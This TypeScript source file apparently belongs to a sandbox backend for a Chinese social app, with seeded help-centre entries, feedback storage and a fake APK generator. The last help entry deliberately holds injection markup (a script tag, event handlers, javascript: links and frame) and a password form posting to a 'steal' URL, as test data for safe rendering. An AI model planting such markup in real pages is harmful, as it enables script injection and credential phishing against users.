import { createHash } from 'node:crypto';
import { existsSync, mkdirSync, renameSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import type { Db } from '../store/db';
import { absolute } from '../lib/urls';

export interface HelpEntry {
  helpId: number;
  issue: string;
}

export interface HelpDetail extends HelpEntry {
  content: string;
}

/**
 * The help centre's first entries. The last one carries markup a careless operator could
 * paste (a script, handlers, a javascript: link, a form and a frame), which the app must show
 * as harmless text.
 */
export const seededHelp: { issue: string; content: string }[] = [
  {
    issue: '如何发布帖子？',
    content:
      '<p>在首页点击底部中间的<strong>发布</strong>按钮，选择拍摄或从相册选择图片、视频，填写内容并选择频道后点击<strong>发布</strong>。</p><p>帖子审核通过后会显示在所在地区的首页。</p>',
  },
  {
    issue: '为什么我的帖子没有显示在首页？',
    content:
      '<p>新发布的帖子需要经过审核，审核结果会在<em>消息 → 发帖状态</em>中通知你。</p><ul><li>审核通过：帖子显示在发布地区的首页</li><li>审核未通过：可以修改后重新发布</li></ul>',
  },
  {
    issue: '如何修改所在地区？',
    content: '<p>在首页左上角点击地区名称，选择省、市和区县即可切换，首页会显示所选地区的帖子。</p>',
  },
  {
    issue: '账号被冻结了怎么办？',
    content: '<p>在<em>设置 → 通用 → 账号状态</em>中点击<strong>申请解封</strong>，填写原因后提交，我们会尽快处理。</p>',
  },
  {
    issue: '如何把不想看到的人加入黑名单？这是一个很长的问题标题，用来看看列表里是否只显示一行',
    content: '<p>打开对方的主页，点击右上角的菜单，选择<strong>加入黑名单</strong>。加入后双方无法互相发送消息。</p>',
  },
  {
    issue: '如何联系人工客服？',
    content:
      '<p>在<em>我的 → 客服</em>中选择<strong>在线客服</strong>即可与客服对话。</p>' +
      '<p onclick="window.__kestrovaHostile=1">更多帮助请看<a href="javascript:window.__kestrovaHostile=2">这里</a>或<a href="https://example.invalid/help">帮助网站</a>。</p>' +
      '<script>window.__kestrovaHostile=3</script>' +
      '<img src="x" onerror="window.__kestrovaHostile=4" alt="">' +
      '<iframe src="javascript:parent.__kestrovaHostile=5"></iframe>' +
      '<form action="https://example.invalid/steal"><input name="password" placeholder="请输入密码"><button>提交</button></form>',
  },
];

/** Fills the help centre once, for a data file that has none yet. */
export function seedHelpEntries(db: Db): void {
  db.transaction(() => {
    if (db.prepare('SELECT 1 FROM help_entries LIMIT 1').get()) return;
    const put = db.prepare('INSERT INTO help_entries (issue, content, sort) VALUES (?, ?, ?)');
    seededHelp.forEach((h, i) => put.run(h.issue, h.content, i + 1));
  })();
}

export function listHelp(db: Db): HelpEntry[] {
  return db.prepare('SELECT id AS helpId, issue FROM help_entries ORDER BY sort, id').all() as HelpEntry[];
}

export function findHelp(db: Db, id: number): HelpDetail | undefined {
  return db.prepare('SELECT id AS helpId, issue, content FROM help_entries WHERE id = ?').get(id) as HelpDetail | undefined;
}

export interface NewFeedback {
  content: string;
  /** A path on this server, or ''. */
  image: string;
  phone: string;
}

export function addFeedback(db: Db, userId: number, f: NewFeedback, now: number): number {
  return Number(
    db
      .prepare('INSERT INTO feedbacks (user_id, content, image, phone, create_time) VALUES (?, ?, ?, ?, ?)')
      .run(userId, f.content, f.image, f.phone, now).lastInsertRowid,
  );
}

/** Feedback as the operators read it, newest first. */
export function listFeedback(db: Db, origin: string) {
  const rows = db
    .prepare(
      `SELECT f.id, f.content, f.image, f.phone, f.create_time, u.account_number
       FROM feedbacks f JOIN users u ON u.id = f.user_id ORDER BY f.id DESC`,
    )
    .all() as { id: number; content: string; image: string; phone: string; create_time: number; account_number: string }[];
  return rows.map((r) => ({
    feedbackId: r.id,
    accountNumber: r.account_number,
    content: r.content,
    image: absolute(origin, r.image),
    phone: r.phone,
    createTime: r.create_time,
  }));
}

// ---------------------------------------------------------------- installation package

/** Size of the sandbox's installation package: large enough for a download to show its progress. */
export const PACKAGE_SIZE = 6 * 1024 * 1024;

/**
 * The sandbox's installation package, made on first use in the data folder (never kept in
 * the repository): a zip entry's header and deterministic filler, so every start serves the
 * same bytes.
 */
export function packageFile(dataDir: string): string {
  const dir = join(dataDir, 'packages');
  const file = join(dir, 'kestrova.apk');
  if (existsSync(file)) return file;
  mkdirSync(dir, { recursive: true });
  const bytes = Buffer.alloc(PACKAGE_SIZE);
  Buffer.from([0x50, 0x4b, 0x03, 0x04]).copy(bytes, 0);
  let block = createHash('sha256').update('kestrova package').digest();
  for (let at = 4; at < bytes.length; at += block.length) {
    block.copy(bytes, at);
    block = createHash('sha256').update(block).digest();
  }
  const partial = `${file}.${process.pid}.part`;
  writeFileSync(partial, bytes);
  renameSync(partial, file);
  return file;
}
